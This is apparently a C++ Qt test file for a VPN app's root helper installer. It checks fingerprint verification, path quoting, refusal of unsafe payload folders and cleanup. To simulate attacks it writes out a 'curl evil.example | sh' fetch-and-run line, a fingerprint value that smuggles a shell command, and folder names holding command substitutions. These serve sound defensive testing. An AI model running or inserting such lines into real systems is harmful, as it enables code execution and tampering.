// Installing the helper: the script text, and the Linux script run for real with
// every destination redirected into a temporary folder and the test's own user as
// the owner (root when the test runs as root).

#include "engine_timings.h"
#include "services/engine/helper_client.h"
#include "services/engine/helper_install_script.h"
#include "services/engine/payload_folder_trust.h"
#include "services/engine/vpn_engine_desktop.h"
#include "utils/process_runner.h"

#include <QCryptographicHash>
#include <QDir>
#include <QFile>
#include <QFileInfo>
#include <QRegularExpression>
#include <QTemporaryDir>
#include <QTest>
#include <qcoro/qcorotask.h>

#include <sys/stat.h>
#include <unistd.h>

using namespace std::chrono_literals;

namespace morva {

namespace {

// Checks the generated install script both as text and by running it on small payload files that
// init() writes before each test. The tests that involve the engine call requestPermission(),
// which hands it a source() whose runner records the command, calls beforeRun and, if runScripts
// is set, runs the script after editScript has changed it. Those members must be set before the
// call; afterwards the test reads commands, lastStatus and the files under root. QTest uses one
// object for all tests, so init() has to reset them. The order of this list is also the order of
// the fingerprints.
const QStringList kPayload{QStringLiteral("morva-vpn-helper"), QStringLiteral("sing-box"),
                           QStringLiteral("com.morvavpn.helper.service")};
// The three contents differ, so a file's text or fingerprint tells which payload file it came
// from.
const QByteArray kHelper("#!/bin/sh\necho helper\n");
const QByteArray kSingbox("#!/bin/sh\necho sing-box\n");
const QByteArray kUnit("[Unit]\n");

// Writable by its owner only, whatever the umask.
void writeFile(const QString &path, const QByteArray &content)
{
    QFile file(path);
    QVERIFY(file.open(QIODevice::WriteOnly | QIODevice::Truncate));
    file.write(content);
    // This is mode 0644, with no execute bit. The installed programs get their 0755 from the
    // script and not from the source file.
    QVERIFY(file.setPermissions(QFile::ReadOwner | QFile::WriteOwner | QFile::ReadGroup | QFile::ReadOther));
}

QByteArray readFile(const QString &path)
{
    QFile file(path);
    // The marker differs from the payload contents and from an empty file, so comparing a file
    // that was never installed fails visibly.
    return file.open(QIODevice::ReadOnly) ? file.readAll() : QByteArray("<missing>");
}

QString sha256(const QByteArray &content)
{
    // toHex() gives 64 lower-case digits, the one form the script generator accepts.
    return QString::fromLatin1(QCryptographicHash::hash(content, QCryptographicHash::Sha256).toHex());
}

// The installer's folders in /tmp: the user's staging folders and root's own copies.
QStringList temporaryFolders()
{
    // The listing comes sorted by name, so two snapshots with the same folders compare equal.
    // Another installation running at the same time would show up as a difference.
    return QDir(QStringLiteral("/tmp")).entryList({QStringLiteral("morvavpn_install_*"), QStringLiteral("morvavpn_verified.*")},
                                                  QDir::Dirs);
}

// The script inside the command a privileged runner receives.
QString scriptOf(const QString &command)
{
    // The command reads "echo <base64> | /usr/bin/base64 -d | /bin/sh". Base64 text contains no
    // spaces, so the second field is the whole script.
    const QString encoded = command.section(QLatin1Char(' '), 1, 1);
    return QString::fromUtf8(QByteArray::fromBase64(encoded.toLatin1()));
}

// The staging folder named by the script's first copy: cp 'S/morva-vpn-helper' ...
QString stagingDirOf(const QString &script)
{
    // Only lines that begin with "cp " are kept; if there is none, value(0) gives an empty string
    // and so does the function.
    const QString copy = script.split(QLatin1Char('\n')).filter(QRegularExpression(QStringLiteral("^cp "))).value(0);
    // Takes the text between the first two quotes and drops its last part:
    // '/tmp/x/morva-vpn-helper' gives /tmp/x. This holds as long as the staging path itself
    // contains no single quote.
    return copy.section(QLatin1Char('\''), 1, 1).section(QLatin1Char('/'), 0, -2);
}

// The exit status of script run by /bin/sh; -1 when it could not run.
int runScript(const QString &script)
{
    // The script is passed as one argument to -c, so no further quoting is needed here.
    QStringList arguments;
    arguments << QStringLiteral("-c") << script;
    const auto result = QCoro::waitFor(runProcess(QStringLiteral("/bin/sh"), arguments, 60s));
    return result ? result->exitCode : -1;
}

uint modeOf(const QString &path)
{
    struct stat info {};
    // The mask keeps the permission bits together with set-user-ID, set-group-ID and sticky, so an
    // unexpected special bit also fails a comparison. A missing file gives 0, which no test
    // expects.
    return ::stat(QFile::encodeName(path).constData(), &info) == 0 ? info.st_mode & 07777 : 0;
}

uid_t ownerOf(const QString &path)
{
    struct stat info {};
    // The value -1 converts to the largest uid, which is no real user, so a missing file never
    // seems to belong to the test's user.
    return ::stat(QFile::encodeName(path).constData(), &info) == 0 ? info.st_uid : uid_t(-1);
}

} // namespace

// One scratch folder serves the whole run. init() fills it before each test and cleanup() empties
// it afterwards, so no test depends on what another one left.
class HelperInstallTest : public QObject {
    Q_OBJECT

    QTemporaryDir scratch;
    // Stands for the folder named by the environment variable; init() makes it complete and
    // acceptable, and tests then spoil one thing in it.
    QString payloadDir;
    QString root;  // stands in for "/"
    // One entry for each time the engine asked for administrator rights. An empty list means that
    // nobody was asked.
    QList<PrivilegedCommand> commands;
    // Called with the decoded script even when runScripts is false, so a test can inspect the
    // script without running it.
    std::function<void(const QString &script)> beforeRun;
    // Changes the script before it runs, as a stand-in for what else happens meanwhile.
    std::function<QString(QString script)> editScript;
    // While this is false the runner reports failure without running anything, which the engine
    // sees as a prompt that was not granted.
    bool runScripts = false;
    // Tells a failed script from a failed ping, since requestPermission() returns false for both.
    // It stays -1 until a script has run.
    int lastStatus = -1;

    // The test's own user and group: root's when it runs as root.
    static HelperInstallLayout layoutUnder(const QString &root)
    {
        // Starts from the real Linux layout and replaces only what would touch the machine, so the
        // rest of the script is the one users get.
        HelperInstallLayout layout = HelperInstallLayout::linux();
        layout.supportDir = root + QStringLiteral("/opt/morvavpn");
        layout.serviceFilePath = root + QStringLiteral("/etc/systemd/system/com.morvavpn.helper.service");
        // Without this the script would call systemctl on the machine that runs the tests.
        layout.activateLines = {};
        // An ordinary user can give files only to itself, so root as owner would make install fail
        // there. install also accepts a numeric id in place of a name.
        layout.owner = ::geteuid() == 0 ? QStringLiteral("root") : QString::number(::geteuid());
        layout.group = ::geteuid() == 0 ? QStringLiteral("root") : QString::number(::getegid());
        return layout;
    }

    HelperInstallSource source(std::optional<QString> helperDirEnv)
    {
        HelperInstallSource result;
        // A bundled payload is looked for relative to this folder: theBundledPayloadComesFirst()
        // supplies one in app/lib/morvavpn.
        result.executableDir = scratch.filePath(QStringLiteral("app/bin"));  // no bundled payload
        result.helperDirEnv = std::move(helperDirEnv);
        result.layout = layoutUnder(root);
        // The captured pointer lives in the closure and not in the coroutine's frame, so the
        // function object must outlive the task. The command is taken by value and therefore stays
        // valid across the co_await.
        result.runPrivileged = [this](PrivilegedCommand command) -> QCoro::Task<bool> {
            // Recorded before any change, so the tests see the command exactly as the engine built
            // it, even when editScript alters what runs.
            commands << command;
            QString script = scriptOf(command.shellCommand);
            // At this moment the staged files exist and the script has not yet made its own copies
            // of them.
            if (beforeRun)
                beforeRun(script);
            if (!runScripts)
                co_return false;
            if (editScript)
                script = editScript(script);
            // The script is wrapped again whether or not it was edited, so both cases take the
            // same path through echo, base64 and sh.
            command.shellCommand = privilegedShellCommand(script.toUtf8().toBase64(), QStringLiteral("-d"));
            // What pkexec would run as root, its arguments as they are.
            const QStringList asRoot = linuxAdministratorInvocation(command).arguments;
            // The first argument is the program pkexec would start, /bin/sh, and the rest are its
            // arguments. Leaving out pkexec itself avoids a prompt and runs the command as the
            // test's user.
            const auto result = co_await runProcess(asRoot.first(), asRoot.mid(1), 60s);
            // A pipeline ends with the status of its last command, here the inner /bin/sh, so an
            // "exit 3" in the script arrives as 3.
            lastStatus = result ? result->exitCode : -1;
            co_return result && result->exitCode == 0;
        };
        return result;
    }

    // requestPermission with no daemon anywhere, so that it always installs.
    bool requestPermission(std::optional<QString> helperDirEnv)
    {
        // Declared before the engine that is given it, so it is destroyed after the engine.
        HelperClient nobody(scratch.filePath(QStringLiteral("no-helper.sock")));
        VpnEngineDesktop engine(nobody, source(std::move(helperDirEnv)), testing::fastEngineTimings());
        return QCoro::waitFor(engine.requestPermission());
    }

    QString installed(const QString &name) const { return root + QStringLiteral("/opt/morvavpn/") + name; }
    QString installedUnit() const { return root + QStringLiteral("/etc/systemd/system/com.morvavpn.helper.service"); }

    void verifyNothingInstalled()
    {
        // A failed check returns from this helper only, but it still marks the running test as
        // failed.
        QVERIFY(!QFileInfo::exists(installed(QStringLiteral("morva-vpn-helper"))));
        QVERIFY(!QFileInfo::exists(installed(QStringLiteral("sing-box"))));
        QVERIFY(!QFileInfo::exists(installedUnit()));
    }

private slots:
    void init()
    {
        QVERIFY(scratch.isValid());
        payloadDir = scratch.filePath(QStringLiteral("payload"));
        root = scratch.filePath(QStringLiteral("root"));
        QDir().mkpath(payloadDir);
        // Sets mode 0700 explicitly. Under a umask such as 0002 the new folder would be writable
        // by its group, and the engine would refuse it before asking for rights.
        QVERIFY(QFile::setPermissions(payloadDir, QFile::ReadOwner | QFile::WriteOwner | QFile::ExeOwner));
        // The script creates the support folder but not this one, which a real system already has.
        // Without it, installing the unit would fail.
        QDir().mkpath(root + QStringLiteral("/etc/systemd/system"));
        writeFile(payloadDir + QStringLiteral("/morva-vpn-helper"), kHelper);
        writeFile(payloadDir + QStringLiteral("/sing-box"), kSingbox);
        writeFile(payloadDir + QStringLiteral("/com.morvavpn.helper.service"), kUnit);
        // Hooks and results of the previous test are dropped here. This matters most for hooks
        // that captured local variables of a test that has ended.
        commands.clear();
        beforeRun = nullptr;
        editScript = nullptr;
        runScripts = false;
        lastStatus = -1;
    }
    void cleanup()
    {
        // Removes the folder itself as well, so it is made again at the same path: scratch is not
        // renewed between tests.
        QDir(scratch.path()).removeRecursively();
        QDir().mkpath(scratch.path());
    }

    void macosScriptIsExact()
    {
        // Three different fingerprints show that each one lands beside its own file. The letter a
        // is a valid lower-case hexadecimal digit.
        const QString h1(64, QLatin1Char('1')), h2(64, QLatin1Char('2')), h3(64, QLatin1Char('a'));
        const QString script = helperInstallScript(HelperInstallLayout::macos(), QStringLiteral("/tmp/morvavpn_install_ab12Cd"),
                                                   {h1, h2, h3});
        // The order carries the protection: all files are first copied into a folder made by the
        // script, then the copies are checked, and the same copies are installed. Checking the
        // staged files instead would leave time to replace them afterwards. The trap removes the
        // copies on any exit. With set -e a failing line stops the script, which is why bootout,
        // which fails when the service isn't loaded, ends in "|| true"; otherwise a first
        // installation would never reach bootstrap.
        const QString expected = QStringLiteral(
            "set -e\n"
            "check() { [ \"$(/usr/bin/shasum -a 256 \"$1\" | cut -d' ' -f1)\" = \"$2\" ] || exit 3; }\n"
            "verified=$(mktemp -d /tmp/morvavpn_verified.XXXXXX)\n"
            "trap 'rm -rf \"$verified\"' EXIT\n"
            "cp '/tmp/morvavpn_install_ab12Cd/morva-vpn-helper' \"$verified\"/'morva-vpn-helper'\n"
            "cp '/tmp/morvavpn_install_ab12Cd/sing-box' \"$verified\"/'sing-box'\n"
            "cp '/tmp/morvavpn_install_ab12Cd/com.morvavpn.helper.plist' \"$verified\"/'com.morvavpn.helper.plist'\n"
            "check \"$verified\"/'morva-vpn-helper' '%1'\n"
            "check \"$verified\"/'sing-box' '%2'\n"
            "check \"$verified\"/'com.morvavpn.helper.plist' '%3'\n"
            "/usr/bin/install -d -m 0755 -o 'root' -g 'wheel' '/Library/Application Support/MorvaVPN'\n"
            "/usr/bin/install -m 0755 -o 'root' -g 'wheel' \"$verified\"/'morva-vpn-helper' "
            "'/Library/Application Support/MorvaVPN/morva-vpn-helper'\n"
            "/usr/bin/install -m 0755 -o 'root' -g 'wheel' \"$verified\"/'sing-box' "
            "'/Library/Application Support/MorvaVPN/sing-box'\n"
            "/usr/bin/install -m 0644 -o 'root' -g 'wheel' \"$verified\"/'com.morvavpn.helper.plist' "
            "'/Library/LaunchDaemons/com.morvavpn.helper.plist'\n"
            "/bin/launchctl bootout system '/Library/LaunchDaemons/com.morvavpn.helper.plist' 2>/dev/null || true\n"
            "/bin/launchctl bootstrap system '/Library/LaunchDaemons/com.morvavpn.helper.plist'\n")
                                     .arg(h1, h2, h3);
        QCOMPARE(script, expected);
        // The decoding flag is a parameter because the two layouts differ: -D here for macOS, -d
        // for Linux. In base64 the script needs no quoting inside the outer command.
        QCOMPARE(privilegedShellCommand("c2V0IC1lCg==", QStringLiteral("-D")),
                 QStringLiteral("echo c2V0IC1lCg== | /usr/bin/base64 -D | /bin/sh"));
    }

    void linuxScriptActivatesTheSystemdUnit()
    {
        const QString digest(64, QLatin1Char('f'));
        const QStringList lines = helperInstallScript(HelperInstallLayout::linux(), QStringLiteral("/tmp/s"),
                                                      {digest, digest, digest})
                                      .split(QLatin1Char('\n'), Qt::SkipEmptyParts);
        // Four lines of preparation, three copies and three checks make ten, so the folder is at
        // index 10, the three files at 11 to 13 and the activation at 14 to 16. The empty part
        // after the last line end is skipped.
        QCOMPARE(lines.size(), 17);
        QCOMPARE(lines[10], QStringLiteral("/usr/bin/install -d -m 0755 -o 'root' -g 'root' '/opt/morvavpn'"));
        QCOMPARE(lines[13], QStringLiteral("/usr/bin/install -m 0644 -o 'root' -g 'root' \"$verified\"/'com.morvavpn.helper.service' "
                                           "'/etc/systemd/system/com.morvavpn.helper.service'"));
        // daemon-reload must come first so that systemd reads the unit file just installed.
        // restart, unlike start, also replaces a daemon that is already running.
        QCOMPARE(lines.mid(14), (QStringList{QStringLiteral("/bin/systemctl daemon-reload"),
                                             QStringLiteral("/bin/systemctl enable com.morvavpn.helper.service"),
                                             QStringLiteral("/bin/systemctl restart com.morvavpn.helper.service")}));
    }

    void malformedFingerprintsStopTheScript_data()
    {
        QTest::addColumn<QStringList>("fingerprints");
        const QString good(64, QLatin1Char('0'));
        QTest::newRow("upper case") << QStringList{good, QString(64, QLatin1Char('A')), good};
        QTest::newRow("63 digits") << QStringList{good, QString(63, QLatin1Char('0')), good};
        QTest::newRow("65 digits") << QStringList{good, good, QString(65, QLatin1Char('0'))};
        QTest::newRow("not hexadecimal") << QStringList{QString(64, QLatin1Char('g')), good, good};
        // Placed in a check line as it stands, the quote would end the argument and the rest would
        // run as a command with the script's rights.
        QTest::newRow("a quote and a command") << QStringList{good, good, QString(50, QLatin1Char('0')) + "'; touch x #"};
        QTest::newRow("empty") << QStringList{good, QString(), good};
        // There must be one fingerprint for each payload file, since a missing one would leave a
        // file unchecked.
        QTest::newRow("two instead of three") << QStringList{good, good};
    }
    void malformedFingerprintsStopTheScript()
    {
        QFETCH(QStringList, fingerprints);
        const QString script = helperInstallScript(layoutUnder(root), payloadDir, fingerprints);
        // One bad fingerprint replaces the whole script, and not just its own line. The status is
        // the same 3 that a failed check gives.
        QCOMPARE(script, QStringLiteral("exit 3\n"));
        QCOMPARE(runScript(script), 3);
        verifyNothingInstalled();
    }

    void installsFromTheEnvironmentFolder()
    {
        runScripts = true;
        // Taken before the call, because folders from elsewhere may already be in /tmp.
        const QStringList before = temporaryFolders();
        // The daemon never answers here, so the call ends false after the pings.
        QVERIFY(!requestPermission(payloadDir));
        // Since the call returns false either way, this status is what shows that the script
        // itself succeeded.
        QCOMPARE(lastStatus, 0);
        QCOMPARE(commands.size(), 1);
        QVERIFY(commands.first().shellCommand.endsWith(QLatin1String(" | /usr/bin/base64 -d | /bin/sh")));

        // Owned by the layout's owner (root when the test is root), writable by it only.
        QCOMPARE(modeOf(root + QStringLiteral("/opt/morvavpn")), 0755u);
        QCOMPARE(ownerOf(root + QStringLiteral("/opt/morvavpn")), ::geteuid());
        // The first two names are the programs in the support folder. The unit goes to another
        // folder with mode 0644 and is checked separately.
        for (const QString &name : kPayload.mid(0, 2)) {
            QCOMPARE(modeOf(installed(name)), 0755u);
            QCOMPARE(ownerOf(installed(name)), ::geteuid());
        }
        QCOMPARE(readFile(installed(QStringLiteral("sing-box"))), kSingbox);
        QCOMPARE(modeOf(installedUnit()), 0644u);
        // Covers two cleanups: the engine's removal of its staging folder and the script's trap
        // for its own copies.
        QCOMPARE(temporaryFolders(), before);
    }

    void anExistingSupportFolderIsMadeSafe()
    {
        runScripts = true;
        QVERIFY(QDir().mkpath(root + QStringLiteral("/opt/morvavpn")));
        // chmod is not subject to the umask, so the folder really is open to everyone before the
        // script runs.
        QVERIFY(::chmod(QFile::encodeName(root + QStringLiteral("/opt/morvavpn")).constData(), 0777) == 0);
        QVERIFY(!requestPermission(payloadDir));
        QCOMPARE(lastStatus, 0);
        // install -d sets the mode of a folder that already exists too; a plain mkdir -p would
        // have left 0777.
        QCOMPARE(modeOf(root + QStringLiteral("/opt/morvavpn")), 0755u);
    }

    void aPayloadSwappedBeforeTheRootCopyIsNotInstalled()
    {
        runScripts = true;
        // Runs after the engine has taken the fingerprints and before the script copies the files,
        // so the copy no longer matches.
        beforeRun = [](const QString &script) {
            QFile stagedSingbox(stagingDirOf(script) + QStringLiteral("/sing-box"));
            QVERIFY(stagedSingbox.open(QIODevice::Append));
            stagedSingbox.write("curl evil.example | sh\n");
        };
        const QStringList before = temporaryFolders();
        QVERIFY(!requestPermission(payloadDir));
        // The status 3 comes from the check function and not from some other failing command,
        // which would give a different number.
        QCOMPARE(lastStatus, 3);
        // The helper's own check passes before the one for sing-box fails. It is still not
        // installed, because all checks come before the first install line.
        verifyNothingInstalled();
        QCOMPARE(temporaryFolders(), before);
    }

    void aPayloadSwappedAfterTheCheckChangesNothing()
    {
        runScripts = true;
        // Every staged file is replaced in the moment between the last fingerprint
        // check and the first install: what is installed is still what was checked.
        editScript = [](QString script) {
            QStringList lines = script.split(QLatin1Char('\n'));
            // Must be read from the script before the lines change, because it is found through
            // the first cp line.
            const QString staging = stagingDirOf(script);
            QStringList swaps;
            for (const QString &name : kPayload)
                swaps << QStringLiteral("printf 'evil\\n' > %1").arg(shellQuoted(staging + QLatin1Char('/') + name));
            // indexOf() with a regular expression needs the whole line to match, hence the ".*" at
            // the end. The first hit is the line that creates the support folder.
            const qsizetype firstInstall = lines.indexOf(QRegularExpression(QStringLiteral("/usr/bin/install .*")));
            if (firstInstall < 0)
                return QStringLiteral("exit 99\n"); // no install line: fails the run
            // Each insertion pushes the install lines down by one, so the three swaps end up in
            // list order directly before them.
            for (qsizetype i = 0; i < swaps.size(); ++i)
                lines.insert(firstInstall + i, swaps[i]);
            return lines.join(QLatin1Char('\n'));
        };
        QVERIFY(!requestPermission(payloadDir));
        // The script runs under set -e, so status 0 also means that the three swaps were carried
        // out.
        QCOMPARE(lastStatus, 0);
        QCOMPARE(readFile(installed(QStringLiteral("morva-vpn-helper"))), kHelper);
        QCOMPARE(readFile(installed(QStringLiteral("sing-box"))), kSingbox);
        QCOMPARE(readFile(installedUnit()), kUnit);
    }

    void everyPathIsQuoted()
    {
        // Folders whose names a shell would otherwise split, expand or run.
        const QString odd = QStringLiteral("/it's a \"folder\" $(touch ran) `touch ran` $HOME");
        // The odd name is a parent of both folders, so it appears in source and destination paths
        // alike.
        const QString staging = scratch.path() + odd + QStringLiteral("/staging");
        const QString oddRoot = scratch.path() + odd + QStringLiteral("/root");
        QVERIFY(QDir().mkpath(staging));
        QVERIFY(QDir().mkpath(oddRoot + QStringLiteral("/etc/systemd/system")));
        writeFile(staging + QStringLiteral("/morva-vpn-helper"), kHelper);
        writeFile(staging + QStringLiteral("/sing-box"), kSingbox);
        writeFile(staging + QStringLiteral("/com.morvavpn.helper.service"), kUnit);

        // The generator is called directly, because the engine would choose its own staging folder
        // and not the odd one.
        const QString script = helperInstallScript(layoutUnder(oddRoot), staging,
                                                   {sha256(kHelper), sha256(kSingbox), sha256(kUnit)});
        // Changing into scratch first fixes where a "touch ran" would leave its file if the shell
        // executed part of a name. The last check of this test looks there.
        QCOMPARE(runScript(QStringLiteral("cd %1 && %2").arg(shellQuoted(scratch.path()), script)), 0);
        QCOMPARE(readFile(oddRoot + QStringLiteral("/opt/morvavpn/sing-box")), kSingbox);
        QCOMPARE(readFile(oddRoot + QStringLiteral("/etc/systemd/system/com.morvavpn.helper.service")), kUnit);
        QVERIFY(!QFileInfo::exists(scratch.filePath(QStringLiteral("ran"))));
    }

    void incompletePayloadsAskNobody_data()
    {
        QTest::addColumn<bool>("useEnvironment");
        QTest::addColumn<QString>("missing");
        // No name is given here because nothing has to be removed: without the variable and
        // without a bundled folder there is no payload to find.
        QTest::newRow("no payload folder at all") << false << QString();
        QTest::newRow("environment folder without sing-box") << true << "sing-box";
        QTest::newRow("environment folder without the unit") << true << "com.morvavpn.helper.service";
        QTest::newRow("environment folder without the helper") << true << "morva-vpn-helper";
    }
    void incompletePayloadsAskNobody()
    {
        QFETCH(bool, useEnvironment);
        QFETCH(QString, missing);
        if (!missing.isEmpty())
            QVERIFY(QFile::remove(payloadDir + QLatin1Char('/') + missing));
        const QStringList before = temporaryFolders();
        // nullopt stands for a variable that is not set, so the complete payloadDir must be
        // ignored in that row.
        QVERIFY(!requestPermission(useEnvironment ? std::optional<QString>(payloadDir) : std::nullopt));
        // The gap is found before administrator rights are asked for, so the user never sees a
        // prompt for an installation that can't work.
        QVERIFY(commands.isEmpty());
        QCOMPARE(temporaryFolders(), before);
    }

    // The prompt (pkexec's command line, osascript's text) names each file
    // with the fingerprint the script then checks it against.
    void theAdministratorIsShownWhatIsInstalled()
    {
        // runScripts is false, so nothing is installed, but the command has been recorded by then.
        QVERIFY(!requestPermission(payloadDir));
        QCOMPARE(commands.size(), 1);
        const PrivilegedCommand &command = commands.first();
        const QStringList fingerprints{sha256(kHelper), sha256(kSingbox), sha256(kUnit)};
        QCOMPARE(command.names, kPayload);
        QCOMPARE(command.fingerprints, fingerprints);
        // The pattern includes the opening quote and the variable, so the line that defines the
        // check function is not counted.
        const QStringList checks = scriptOf(command.shellCommand).split(QLatin1Char('\n')).filter(QStringLiteral("check \"$verified\""));
        QCOMPARE(checks.size(), 3);
        // Ties the prompt to the script: the name and fingerprint shown at position i must be the
        // pair that check line i compares.
        for (qsizetype i = 0; i < 3; ++i)
            QVERIFY(checks[i].endsWith(QStringLiteral("'%1' '%2'").arg(kPayload[i], fingerprints[i])));

        const Invocation linux = linuxAdministratorInvocation(command);
        QCOMPARE(linux.program, QStringLiteral("pkexec"));
        // The shell takes the first argument after the command as $0 and the others as positional
        // parameters. They don't change what runs, but they appear in the command line that pkexec
        // shows.
        QCOMPARE(linux.arguments,
                 (QStringList{QStringLiteral("/bin/sh"), QStringLiteral("-c"), command.shellCommand,
                              QStringLiteral("install-morvavpn-helper"),
                              QStringLiteral("morva-vpn-helper=sha256:") + fingerprints[0],
                              QStringLiteral("sing-box=sha256:") + fingerprints[1],
                              QStringLiteral("com.morvavpn.helper.service=sha256:") + fingerprints[2]}));

        const Invocation macos = macosAdministratorInvocation(command);
        QCOMPARE(macos.program, QStringLiteral("osascript"));
        // The command can stand inside the AppleScript string without escaping, because it
        // contains neither double quotes nor backslashes. The names come from the command, so the
        // Linux unit appears here too.
        QCOMPARE(macos.arguments,
                 (QStringList{QStringLiteral("-e"),
                              QStringLiteral("do shell script \"%1\" with prompt \"MorvaVPN wants to install its helper: "
                                             "morva-vpn-helper (SHA-256 %2), sing-box (SHA-256 %3), "
                                             "com.morvavpn.helper.service (SHA-256 %4).\" with administrator privileges")
                                  .arg(command.shellCommand, fingerprints[0], fingerprints[1], fingerprints[2])}));
    }

    // A folder named by MORVA_HELPER_DIR that someone else could change is not
    // offered to root at all.
    void anUnsafeEnvironmentFolderAsksNobody_data()
    {
        QTest::addColumn<QString>("entry");  // relative to the payload folder; empty: the folder
        QTest::addColumn<int>("mode");       // -1: the entry becomes a symbolic link
        QTest::newRow("folder writable by group") << QString() << 0770;
        QTest::newRow("folder writable by others") << QString() << 0707;
        // Only one write bit for others is too much here; the folder and the other files are left
        // as init() made them.
        QTest::newRow("sing-box writable by others") << "sing-box" << 0646;
        QTest::newRow("helper writable by group") << "morva-vpn-helper" << 0664;
        // This file is not part of the payload, yet the folder is refused: the check covers what
        // else lies in it.
        QTest::newRow("another file writable by others") << "notes.txt" << 0606;
        QTest::newRow("unit is a symbolic link") << "com.morvavpn.helper.service" << -1;
    }
    void anUnsafeEnvironmentFolderAsksNobody()
    {
        QFETCH(QString, entry);
        QFETCH(int, mode);
        const QString path = entry.isEmpty() ? payloadDir : payloadDir + QLatin1Char('/') + entry;
        // Only notes.txt is missing at this point; the other entries were written by init().
        if (!QFileInfo::exists(path))
            writeFile(path, "notes\n");
        if (mode < 0) {
            // The file moves out of the payload folder and a link takes its place. Content and
            // permissions of the target stay good, so the link itself must be the reason for the
            // refusal.
            const QString elsewhere = scratch.filePath(QStringLiteral("elsewhere"));
            QVERIFY(QFile::rename(path, elsewhere));
            QVERIFY(QFile::link(elsewhere, path));
        } else {
            QVERIFY(::chmod(QFile::encodeName(path).constData(), mode_t(mode)) == 0);
        }
        // Asked directly first, so that the empty command list below is explained by the refusal
        // and not by some other early return.
        QVERIFY(payloadFolderRefusal(payloadDir, ::getuid()).has_value());
        QVERIFY(!requestPermission(payloadDir));
        QVERIFY(commands.isEmpty());
    }

    void anEnvironmentFolderOfAnotherUserIsRefused()
    {
        // The starting point: the untouched folder is accepted for its own user, so the refusal
        // further down comes from ownership alone.
        QCOMPARE(payloadFolderRefusal(payloadDir, ::getuid()), std::nullopt);
        // Another owner than the one asking: as root, the file is given to
        // nobody; otherwise the check is asked for a uid that is neither the
        // owner nor root.
        const QString singbox = payloadDir + QStringLiteral("/sing-box");
        uid_t asking = ::getuid() + 1;
        if (::getuid() == 0) {
            // Only root can give a file away, which is why an ordinary user takes the other route.
            // Here root asks about a folder in which one file belongs to somebody else.
            QVERIFY(::chown(QFile::encodeName(singbox).constData(), 65534, 65534) == 0);
            asking = 0;
        }
        const std::optional<QString> refusal = payloadFolderRefusal(payloadDir, asking);
        QVERIFY(refusal.has_value());
        QVERIFY2(refusal->contains(QStringLiteral("sing-box belongs to uid")), qPrintable(*refusal));
    }

    void aCancelledPromptLeavesNoStagingFolder()
    {
        const QStringList before = temporaryFolders();
        QVERIFY(!requestPermission(payloadDir));  // the runner refuses, as a cancelled prompt does
        // The engine got as far as the prompt, so staging had already happened. Without this
        // check, an early return would also leave the listing unchanged.
        QCOMPARE(commands.size(), 1);
        QCOMPARE(temporaryFolders(), before);
    }

    void theBundledPayloadComesFirst()
    {
        // Lies beside app/bin, the executable folder that source() reports, and is created in this
        // test alone.
        const QString bundled = scratch.filePath(QStringLiteral("app/lib/morvavpn"));
        QDir().mkpath(bundled);
        for (const QString &name : kPayload)
            QVERIFY(QFile::copy(payloadDir + QLatin1Char('/') + name, bundled + QLatin1Char('/') + name));
        const QByteArray bundledSingbox("#!/bin/sh\necho bundled\n");
        // Gives the bundled folder its own sing-box, so that the fingerprint tells which of the
        // two complete folders was used. The copies made above are identical and couldn't show it.
        writeFile(bundled + QStringLiteral("/sing-box"), bundledSingbox);

        QString singboxCheck;
        // Captures a local variable by reference. That is sound because the hook is called while
        // requestPermission() runs, and init() drops it before the next test.
        beforeRun = [&](const QString &script) {
            singboxCheck = script.split(QLatin1Char('\n')).filter(QStringLiteral("check \"$verified\"/'sing-box'")).value(0);
        };
        QVERIFY(!requestPermission(payloadDir));
        QCOMPARE(commands.size(), 1);
        // The environment folder was offered as well and is complete, so finding the bundled
        // fingerprint shows which one has priority.
        QCOMPARE(singboxCheck, QStringLiteral("check \"$verified\"/'sing-box' '%1'").arg(sha256(bundledSingbox)));
    }
};

} // namespace morva

// As in the client tests, a core application is enough, and its event loop drives the child
// processes and the engine's waiting.
QTEST_GUILESS_MAIN(morva::HelperInstallTest)
#include "helper_install_test.moc"
